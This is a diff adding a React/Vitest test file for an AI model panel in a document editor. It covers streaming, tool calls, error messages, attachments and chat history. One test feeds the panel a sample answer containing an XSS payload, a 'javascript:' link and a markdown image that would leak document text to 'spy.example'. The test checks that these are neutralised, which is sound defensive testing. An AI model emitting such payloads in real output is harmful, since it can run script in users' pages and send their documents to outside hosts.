@@ -1,0 +1,221 @@
+// @vitest-environment happy-dom
+import { cleanup, fireEvent, render, screen, waitFor } from '@testing-library/react'
+import { afterEach, beforeEach, expect, test, vi } from 'vitest'
+import { setUiLang } from '../../common'
+import type { AiStreamChunk, AiStreamRequest } from '../../main/ai/channels'
+import type { ChatRecord } from '../../main/projects/channels'
+import { LocaleProvider } from '../../page/strings'
+import { AssistantPanel, type AssistantDocument } from '.'
+
+type Piece = AiStreamChunk extends infer Chunk ? (Chunk extends AiStreamChunk ? Omit<Chunk, 'requestId'> : never) : never
+
+const say = (text: string): Piece => ({ type: 'delta', text })
+const DONE: Piece = { type: 'done' }
+const fail = (errorCode: string | undefined, error = 'raw'): Piece => ({ type: 'error', error, errorCode }) as Piece
+
+beforeEach(() => {
+  Object.assign(HTMLElement.prototype, { showPopover: () => undefined })
+})
+afterEach(() => {
+  cleanup()
+  setUiLang('zh')
+})
+
+/** A main process whose model answers as the test says; an answer without an end goes on until it is cancelled. */
+function program(answers: readonly (readonly Piece[])[], { records = [] as Partial<ChatRecord>[], ready = true } = {}) {
+  const requests: AiStreamRequest[] = []
+  const listeners = new Set<(chunk: AiStreamChunk) => void>()
+  const cancelled = new Map<string, () => void>()
+  const push = (requestId: string, piece: Piece) => listeners.forEach(listener => listener({ requestId, ...piece } as AiStreamChunk))
+  const api = {
+    assistantReadiness: vi.fn(async () => (ready ? { ready } : { ready, reason: 'Sign in first.' })),
+    openAssistantSettings: vi.fn(async () => undefined),
+    getAiSettings: async () => ({ provider: 'kestro', providers: {} }),
+    async streamAnswer(request: AiStreamRequest) {
+      const pieces = answers[requests.length] ?? []
+      requests.push(structuredClone(request))
+      for (const piece of pieces) push(request.requestId, piece)
+      if (pieces.some(({ type }) => type === 'done' || type === 'error')) return
+      await new Promise<void>(resolve => void cancelled.set(request.requestId, resolve))
+      push(request.requestId, DONE)
+    },
+    cancelAnswer: async (requestId: string) => cancelled.get(requestId)?.(),
+    onAnswerChunk: (listener: (chunk: AiStreamChunk) => void) => {
+      listeners.add(listener)
+      return () => void listeners.delete(listener)
+    },
+    searchWeb: async (query: string) => ({ results: [{ title: query, url: '', snippet: '' }], method: 'serper' as const }),
+    searchImages: async () => ({ images: [], method: 'serper' as const }),
+    fetchRemoteImage: async () => null,
+    resolveChat: vi.fn(async () => ({ projectId: 'p', chatId: 'c' })),
+    loadChat: async () => records as ChatRecord[],
+    appendChat: vi.fn(async () => undefined),
+    clearChat: vi.fn(async () => undefined),
+    rebindChat: vi.fn(async () => ({ projectId: 'p', chatId: 'saved' })),
+    pickAttachments: async () => ({ accepted: ['a.pdf', 'b.png', 'locked.pdf'].map(attachment), rejected: [] }),
+    readAttachment: async (path: string) =>
+      path === '/locked.pdf' ? { ok: false as const, error: 'It has a password' } : { ok: true as const, text: 'Exhibit', totalChars: 7 },
+    readImage: async () => ({ ok: true as const, base64: 'QQ==', mime: 'image/png' }),
+  }
+  return { api, requests, listeners }
+}
+
+const attachment = (name: string) => ({ path: `/${name}`, name, ext: name.split('.')[1]!, sizeBytes: 1 })
+
+function show(api: ReturnType<typeof program>['api'], document: Partial<AssistantDocument> = {}) {
+  const panel = (path: string | null) => (
+    <LocaleProvider initial="en">
+      <AssistantPanel
+        api={api}
+        document={{ name: 'Lease', path, readText: () => 'The rent is 900.', ...document }}
+        onClose={() => undefined}
+      />
+    </LocaleProvider>
+  )
+  const { rerender, unmount } = render(panel(null))
+  return { save: (path: string) => rerender(panel(path)), unmount }
+}
+
+const field = () => screen.getByRole('textbox')
+
+async function ask(question: string): Promise<void> {
+  fireEvent.change(field(), { target: { value: question } })
+  fireEvent.keyDown(field(), { key: 'Enter' })
+  await screen.findByRole('button', { name: 'Send' })
+}
+
+test('an answer is shown as text that does nothing, and both sides of the conversation are kept', async () => {
+  const hostile = '**Yes** <img src=x onerror=alert(1)> ![](https://spy.example/?q=rent) [a](javascript:alert(1)) [b](https://law.example)'
+  const { api, requests } = program([[{ type: 'reasoning', text: 'Hm' }, say('No'), { type: 'restart' }, say(hostile), DONE]])
+  show(api)
+  await ask('Is it 900?')
+  const answer = (await screen.findByText('Yes')).closest('article')!
+  expect(answer.querySelectorAll('img, script, [onerror]')).toHaveLength(0)
+  expect([...answer.querySelectorAll('a')].map(link => [link.getAttribute('href'), link.target])).toEqual([
+    ['https://law.example', '_blank'],
+  ])
+  expect(answer.textContent).not.toContain('No')
+  expect(answer.querySelector('details')).toBe(null)
+  expect(requests[0]!.system).toContain('The rent is 900.')
+  expect(requests[0]!.messages).toEqual([{ role: 'user', text: 'Is it 900?' }])
+  expect(api.appendChat.mock.calls).toEqual([
+    [{ projectId: 'p', chatId: 'c', role: 'user', text: 'Is it 900?' }],
+    [{ projectId: 'p', chatId: 'c', role: 'assistant', text: hostile }],
+  ])
+})
+
+test('the model reads on in a long document and calls the tools of the editor; what fails is told to it', async () => {
+  const call = (name: string, input: object) => ({ type: 'tool-call', toolCall: { id: name, name, input } }) as Piece
+  const text = `${'a'.repeat(100_000)}The end.`
+  const broken = { name: 'insert', label: '', description: '', inputSchema: {}, run: () => Promise.reject(new Error('It is locked')) }
+  const { api, requests } = program([
+    [say('Let me see.'), call('read_text', { name: 'Lease', from: 100_000 }), call('insert', {}), call('none', {}), DONE],
+    [say('Done.'), DONE],
+  ])
+  show(api, { readText: () => text, tools: [broken] })
+  await ask('How does it end?')
+  await screen.findByText('Done.')
+  expect(requests[0]!.system).toContain('has 100008 characters. Here are its first 100000')
+  expect(requests[0]!.tools!.map(({ name }) => name)).toEqual(['read_text', 'web_search', 'insert'])
+  expect(requests[1]!.messages.at(-1)).toEqual({
+    role: 'tool',
+    results: [
+      { id: 'read_text', name: 'read_text', output: 'Characters 100000 to 100008 of 100008:\nThe end.' },
+      { id: 'insert', name: 'insert', output: 'It is locked', isError: true },
+      { id: 'none', name: 'none', output: 'There is no tool "none"', isError: true },
+    ],
+  })
+  expect(api.appendChat).toHaveBeenLastCalledWith(expect.objectContaining({ text: 'Let me see.\n\nDone.' }))
+})
+
+test('every kind of failure has words of its own; asking again repeats the last question', async () => {
+  const failures = [
+    ['timeout', 'The provider has stopped responding. Try again.'],
+    ['network', 'The provider cannot be reached. Check your internet connection.'],
+    ['interrupted', 'The connection was lost while the answer was arriving.'],
+    ['overloaded', 'The provider is busy right now. Try again in a moment.'],
+    ['credits', 'The account with the provider has no credit left.'],
+    ['key-refused', 'The provider refused the key. Check it in the settings.'],
+    ['not-set-up', 'raw'],
+    [undefined, 'raw'],
+  ] as const
+  const { api, requests } = program([...failures.map(([code]) => [fail(code)]), [say('At last'), DONE]])
+  show(api)
+  for (const [code, words] of failures) {
+    await ask(`about ${code}`)
+    expect((await screen.findAllByRole('alert')).at(-1)!.textContent, code).toContain(words)
+  }
+  expect(screen.getAllByRole('button', { name: 'Open settings' })).toHaveLength(3)
+  fireEvent.click(screen.getByRole('button', { name: 'Try again' }))
+  await screen.findByText('At last')
+  expect(requests.at(-1)!.messages.at(-1)).toEqual({ role: 'user', text: 'about undefined' })
+  expect(requests.at(-1)!.messages).toHaveLength(failures.length)
+})
+
+test('an answer can be stopped, and closing the panel stops it too', async () => {
+  const { api, listeners } = program([[say('Once upon')], [say('a time')]])
+  const { unmount } = show(api)
+  fireEvent.change(field(), { target: { value: 'Tell me' } })
+  fireEvent.keyDown(field(), { key: 'Enter' })
+  await screen.findByText('Once upon')
+  fireEvent.click(screen.getByRole('button', { name: 'Stop' }))
+  await screen.findByText('You stopped this answer.')
+  fireEvent.click(screen.getByRole('button', { name: 'Try again' }))
+  await screen.findByText('a time')
+  unmount()
+  await waitFor(() => expect(listeners.size).toBe(0))
+})
+
+test('attached files reach the model; one that cannot be read is told, and the next question goes on without it', async () => {
+  const { api, requests } = program([
+    [say('Seen'), DONE],
+    [say('Now'), DONE],
+  ])
+  show(api)
+  fireEvent.click(screen.getByRole('button', { name: 'Attach files' }))
+  await screen.findByText('locked.pdf')
+  await ask('Compare')
+  await screen.findByText('locked.pdf: It has a password')
+  expect(requests).toHaveLength(0)
+  await ask('And without it?')
+  await screen.findByText('Seen')
+  expect(requests[0]!.messages[0]).toEqual({ role: 'user', text: expect.stringContaining('cannot be read') })
+
+  fireEvent.click(screen.getByRole('button', { name: 'Attach files' }))
+  fireEvent.click(await screen.findByRole('button', { name: 'Remove locked.pdf' }))
+  await ask('Now?')
+  await waitFor(() => expect(requests).toHaveLength(2))
+  expect(requests[1]!.messages.at(-1)).toEqual({
+    role: 'user',
+    text: expect.stringContaining('"a.pdf" has 7 characters.'),
+    images: [{ base64: 'QQ==', mime: 'image/png' }],
+  })
+})
+
+test('what was said before is there again, moves with the first save, and can be deleted', async () => {
+  const { api } = program([], {
+    records: [
+      { role: 'user', text: 'Earlier' },
+      { role: 'assistant', text: 'Yes' },
+    ],
+  })
+  const { save } = show(api)
+  await screen.findByText('Earlier')
+  save('/Lease.docx')
+  await waitFor(() => expect(api.rebindChat).toHaveBeenCalledWith({ projectId: 'p', tempChatId: 'c', newFilePath: '/Lease.docx' }))
+  fireEvent.click(screen.getByRole('button', { name: 'Delete conversation' }))
+  fireEvent.click(await screen.findByRole('button', { name: 'Delete' }))
+  await waitFor(() => expect(api.clearChat).toHaveBeenCalledWith({ projectId: 'p', chatId: 'saved' }))
+  expect(screen.queryByText('Earlier')).toBe(null)
+})
+
+test('while there is no provider, the panel says what is missing and leads to it', async () => {
+  const { api } = program([], { ready: false })
+  show(api)
+  await screen.findByText('Sign in first.')
+  fireEvent.click(screen.getByRole('button', { name: 'Open settings' }))
+  expect(api.openAssistantSettings).toHaveBeenCalled()
+  api.assistantReadiness.mockResolvedValue({ ready: true })
+  fireEvent.focus(window)
+  await screen.findByRole('button', { name: 'Summarise this document' })
+})
